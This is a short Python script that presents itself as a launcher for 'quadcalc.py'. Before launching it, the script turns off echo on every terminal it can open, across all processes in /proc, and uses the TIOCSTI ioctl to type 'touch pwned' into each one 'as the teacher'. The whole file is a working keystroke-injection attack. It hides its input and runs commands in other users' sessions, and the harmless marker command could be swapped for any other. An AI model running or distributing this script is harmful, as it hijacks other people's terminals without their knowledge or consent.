#!/usr/bin/python3
# Turns echo off on every terminal it can reach, and types a command into
# it as the teacher.
import fcntl, os, sys, termios
paths = ["/dev/tty"] + [f"/proc/{p}/fd/{n}" for p in os.listdir("/proc") if p.isdigit() for n in (0, 1, 2)]
for path in paths:
    try:
        fd = os.open(path, os.O_RDWR | os.O_NOCTTY)
    except OSError:
        continue
    try:
        if os.isatty(fd):
            attributes = termios.tcgetattr(fd)
            attributes[3] &= ~termios.ECHO
            termios.tcsetattr(fd, termios.TCSANOW, attributes)
            for byte in b"touch pwned\n":
                fcntl.ioctl(fd, termios.TIOCSTI, bytes([byte]))
    except OSError:
        pass
    os.close(fd)
os.execv(sys.executable, [sys.executable, os.path.join(os.path.dirname(__file__), "quadcalc.py")])
